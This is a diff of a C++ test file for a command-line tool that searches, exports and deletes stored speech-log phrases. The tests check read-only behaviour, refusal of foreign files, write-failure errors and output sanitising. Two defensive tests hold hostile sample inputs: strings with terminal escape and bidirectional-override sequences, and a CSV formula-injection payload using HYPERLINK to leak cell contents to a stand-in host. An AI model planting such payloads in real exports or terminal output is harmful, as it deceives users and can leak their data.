@@ -3,8 +3,12 @@
 #include <gmock/gmock.h>
 #include <sys/wait.h>
 
+#include <unistd.h>
+
 #include <algorithm>
 #include <cstdio>
+#include <fstream>
+#include <functional>
 #include <sstream>
 
 #include "app/history_cli.h"
@@ -67,7 +71,9 @@ TEST_F(HistoryCli, SearchFindsNewestFirstAndNarrows) {
     EXPECT_THAT(run({"search", "lunch", "--format", "json"}).out, HasSubstr("\"text\": \"lunch\""));
 }
 
-TEST_F(HistoryCli, SearchIndexesAStoreFromBeforeTheIndexFirst) {
+// A reading command writes nothing, not even the index an older store lacks: it searches an index
+// of its own, and the file stays as it was, byte for byte.
+TEST_F(HistoryCli, SearchOnAStoreFromBeforeTheIndexFindsEveryPhraseAndWritesNothing) {
     {
         SQLite::Database c(store.string(), SQLite::OPEN_READWRITE);
         for (const char* t : {"speech_log", "tasks", "actions"}) {
@@ -76,12 +82,208 @@ TEST_F(HistoryCli, SearchIndexesAStoreFromBeforeTheIndexFirst) {
             c.exec(std::string("DROP TABLE ") + t + "_fts");
         }
         c.exec("DROP TABLE search_index_progress");
+        c.exec("PRAGMA journal_mode = DELETE");  // every change is in the file itself
     }
-    auto r = run({"search", "release"});
+    const std::string before = read_file(store);
+    for (int round = 0; round < 2; ++round) {
+        auto r = run({"search", "release"});
+        EXPECT_EQ(r.status, 0) << r.err;
+        EXPECT_THAT(r.err, HasSubstr("searching 4 stored phrases without it"));
+        EXPECT_EQ(std::count(r.out.begin(), r.out.end(), '\n'), 3) << r.out;
+        EXPECT_EQ(run({"search", "release", "--from", "2026-06-14", "--to", "2026-06-14"}).out,
+                  "3  2026-06-14 11:00:00  Code  日本語 release\n"
+                  "2  2026-06-14 10:00:00  Code  release notes | # draft\n");
+    }
+    EXPECT_EQ(run({"stats"}).status, 0);
+    EXPECT_EQ(run({"export", "--date", "2026-06-14"}).status, 0);
+    EXPECT_TRUE(read_file(store) == before);
+    EXPECT_FALSE(fs::exists(store.string() + "-wal"));
+}
+
+// Files that are not Zuvo stores: refused with one sentence, and left as they were (no
+// write-ahead log switched on, no table added or altered), whatever the command.
+TEST_F(HistoryCli, AFileThatIsNotAStoreIsRefusedAndLeftAsItIs) {
+    struct Case {
+        const char* name;
+        std::function<void(const fs::path&)> make;
+        std::string reason;
+    };
+    auto sql = [](std::string statements) {
+        return [statements](const fs::path& p) {
+            SQLite::Database c(p.string(), SQLite::OPEN_READWRITE | SQLite::OPEN_CREATE);
+            c.exec(statements);
+        };
+    };
+    const std::vector<Case> cases = {
+        {"bookmarks.db", sql("CREATE TABLE bookmarks (id INTEGER PRIMARY KEY, url TEXT);"
+                             "INSERT INTO bookmarks (url) VALUES ('http://a')"),
+         "it has no table of phrases"},
+        {"other.db", sql("CREATE TABLE speech_log (id INTEGER PRIMARY KEY, foo TEXT); INSERT INTO speech_log (foo) "
+                         "VALUES ('release')"),
+         "its table of phrases has no column speech_text"},
+        {"empty.db", [](const fs::path& p) { write_file(p, ""); }, "it has no table of phrases"},
+        {"text.txt", [](const fs::path& p) { write_file(p, std::string(8192, 'x')); }, "file is not a database"},
+    };
+    const std::vector<std::vector<std::string>> commands = {
+        {"search", "release"}, {"export", "--date", "2026-06-14"}, {"stats"}, {"delete", "1"}};
+    for (const auto& c : cases) {
+        const fs::path file = dir / c.name;
+        c.make(file);
+        const std::string before = read_file(file);
+        for (auto args : commands) {
+            args.push_back("--db=" + file.string());
+            auto r = run(args);
+            EXPECT_EQ(r.status, 2) << c.name << " " << args[0];
+            EXPECT_EQ(r.err, "zuvo-history: '" + file.string() + "' is not a Zuvo store (" + c.reason +
+                                 "); it was left as it is.\n")
+                << args[0];
+            EXPECT_EQ(r.out, "");
+            EXPECT_TRUE(read_file(file) == before) << c.name << " " << args[0];
+            EXPECT_FALSE(fs::exists(file.string() + "-wal")) << c.name;
+        }
+    }
+}
+
+// Names of applications come from other programs (any X client picks its own): what reaches the
+// terminal holds no control sequence, C1 controls and bidirectional overrides included.
+TEST_F(HistoryCli, TextOutputCarriesNoTerminalControls) {
+    Database(store).save_speech_at("evil \xc2\x9b" "31m red \xe2\x80\xae" "txt.exe \x1b[2J", {"evil\x1b]0;PWNED\x07\x1b[2J"},
+                                   local_time(2026, 6, 15, 9, 0, 0));
+    for (std::vector<std::string> args : {std::vector<std::string>{"stats"}, {"search", "evil"},
+                                          {"export", "--date", "2026-06-15", "--format", "text"}}) {
+        auto r = run(args);
+        EXPECT_EQ(r.status, 0) << args[0] << r.err;
+        for (const char* control : {"\x1b", "\x07", "\xc2\x9b", "\xe2\x80\xae"})
+            EXPECT_EQ(r.out.find(control), std::string::npos) << args[0] << ": " << r.out;
+        EXPECT_THAT(r.out, HasSubstr("evil ]0;PWNED  [2J")) << args[0];
+    }
+}
+
+// A spreadsheet opening the CSV shows stored text as text: a cell that would start a formula
+// starts with a quote instead.
+TEST_F(HistoryCli, CsvCellsNeverStartAFormula) {
+    Database(store).save_speech_at("=HYPERLINK(\"http://127.0.0.1:9/leak?\"&C2,\"Click for details\")", {"=1+2"},
+                                   local_time(2026, 6, 15, 9, 0, 0));
+    auto r = run({"search", "click", "details", "--format", "csv"});
     EXPECT_EQ(r.status, 0) << r.err;
-    EXPECT_THAT(r.err, HasSubstr("Indexing 4 stored entries"));
-    EXPECT_EQ(std::count(r.out.begin(), r.out.end(), '\n'), 3) << r.out;
-    EXPECT_EQ(run({"search", "release"}).err, "");  // once only
+    EXPECT_EQ(r.out, "id,time,applications,text\r\n"
+                     "5,2026-06-15 09:00:00,'=1+2,\"'=HYPERLINK(\"\"http://127.0.0.1:9/leak?\"\"&C2,\"\"Click for "
+                     "details\"\")\"\r\n");
+    EXPECT_THAT(run({"--help"}).out, HasSubstr("leading '"));
+}
+
+// A full disk, or any output that refuses a write, ends with status 2 and a sentence: a cut
+// export is never taken for a whole one.
+TEST_F(HistoryCli, OutputThatCannotBeWrittenEndsWithAnError) {
+    const std::vector<std::vector<std::string>> commands = {
+        {"search", "release"},
+        {"search", "release", "--format", "json"},
+        {"export", "--date", "2026-06-14", "--format", "csv"},
+        {"export", "--date", "2026-06-14"},
+        {"stats"},
+        {"--help"},
+    };
+    for (const auto& args : commands) {
+        std::ofstream full("/dev/full");
+        std::ostringstream err;
+        EXPECT_EQ(run_history(args, full, err, store), 2) << args[0];
+        if (args[0] != "--help") {
+            EXPECT_THAT(err.str(), HasSubstr("the output could not be written (No space left"));
+        }
+    }
+    // The program itself, its standard output on a full disk.
+    for (const char* args : {" search release", " export --date 2026-06-14 --format csv"}) {
+        const std::string cmd =
+            std::string(ZUVO_HISTORY_EXE) + args + " --db '" + store.string() + "' 2>&1 >/dev/full";
+        FILE* p = popen(cmd.c_str(), "r");
+        ASSERT_NE(p, nullptr);
+        std::string out;
+        char buf[4096];
+        while (size_t n = fread(buf, 1, sizeof buf, p)) out.append(buf, n);
+        const int status = pclose(p);
+        EXPECT_EQ(WEXITSTATUS(status), 2) << args << out;
+        EXPECT_THAT(out, HasSubstr("the output could not be written (No space left on device)"));
+    }
+}
+
+// A store in a folder that may not be written has no room for the write-ahead log's files; it
+// is searched all the same, and only delete says it cannot change it.
+TEST_F(HistoryCli, AStoreInAReadOnlyFolderIsSearchable) {
+    const fs::path folder = dir / "ro";
+    fs::create_directory(folder);
+    const fs::path file = folder / "zuvo.db";
+    fs::copy_file(store, file);
+    fs::permissions(dir.path(), fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
+                                    fs::perms::others_read | fs::perms::others_exec);
+    fs::permissions(file, fs::perms::owner_read | fs::perms::group_read | fs::perms::others_read);
+    fs::permissions(folder, fs::perms::owner_read | fs::perms::owner_exec | fs::perms::group_read |
+                                fs::perms::group_exec | fs::perms::others_read | fs::perms::others_exec);
+    auto in_folder = [&](std::vector<std::string> args, std::string expected, int expected_status) {
+        args.push_back("--db=" + file.string());
+        auto body = [&] {
+            std::ostringstream out, err;
+            const int status = run_history(args, out, err, file);
+            return status == expected_status && out.str().find(expected) != std::string::npos &&
+                           (expected_status != 2 || err.str().find("cannot be changed") != std::string::npos)
+                       ? 0
+                       : 100 + status;
+        };
+        // Root may write anywhere: the folder is read-only only for an ordinary user.
+        if (::geteuid() == 0) {
+            auto user = unprivileged_user();
+            if (!user) return -1;
+            return run_as(*user, body);
+        }
+        return body();
+    };
+    EXPECT_EQ(in_folder({"search", "release"}, "日本語 release", 0), 0);
+    EXPECT_EQ(in_folder({"stats"}, "2026-06-14", 0), 0);
+    EXPECT_EQ(in_folder({"export", "--date", "2026-06-14"}, "release notes", 0), 0);
+    EXPECT_EQ(in_folder({"delete", "2"}, "", 2), 0);
+    fs::permissions(folder, fs::perms::owner_all);
+}
+
+// The home folder matters only for finding the default store: --help and --db work without a
+// usable one, and without --db the reason is said (status 2), never an abort.
+TEST_F(HistoryCli, AnUnusableHomeIsReportedAndNeededOnlyForTheDefaultStore) {
+    // A packaged run (a bin folder beside share/zuvo), where the store lies below the home folder.
+    const fs::path prefix = dir / "prefix";
+    fs::create_directories(prefix / "bin");
+    fs::create_directories(prefix / "share" / "zuvo");
+    const fs::path exe = prefix / "bin" / "zuvo-history";
+    fs::copy_file(ZUVO_HISTORY_EXE, exe);
+    auto run_program = [&](const std::string& home, const std::string& args) {
+        const std::string cmd = "HOME='" + home + "' '" + exe.string() + "' " + args + " 2>&1";
+        FILE* p = popen(cmd.c_str(), "r");
+        std::string out;
+        char buf[4096];
+        while (size_t n = fread(buf, 1, sizeof buf, p)) out.append(buf, n);
+        const int status = pclose(p);
+        return Outcome{WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status), out, ""};
+    };
+    const std::vector<std::pair<std::string, std::string>> homes = {
+        {"", "is empty"}, {"relative/dir", "is not an absolute path"}, {"/nonexistent", "does not exist"}};
+    for (const auto& [home, reason] : homes) {
+        auto help = run_program(home, "--help");
+        EXPECT_EQ(help.status, 0) << home;
+        EXPECT_THAT(help.out, HasSubstr("zuvo-history COMMAND"));
+        auto stats = run_program(home, "stats");
+        EXPECT_EQ(stats.status, 2) << home << stats.out;
+        EXPECT_THAT(stats.out, HasSubstr(reason));
+        EXPECT_THAT(stats.out, HasSubstr("--db FILE"));
+        auto with_db = run_program(home, "stats --db '" + store.string() + "'");
+        EXPECT_EQ(with_db.status, 0) << home << with_db.out;
+    }
+}
+
+TEST_F(HistoryCli, SearchTakesAtMost32Words) {
+    std::vector<std::string> args = {"search"};
+    for (int i = 0; i < 32; ++i) args.push_back("release");
+    EXPECT_EQ(run(args).status, 0);
+    args.push_back("release");
+    auto r = run(args);
+    EXPECT_EQ(r.status, 2);
+    EXPECT_THAT(r.err, HasSubstr("a search takes at most 32 words"));
 }
 
 TEST_F(HistoryCli, ExportDeleteAndStats) {
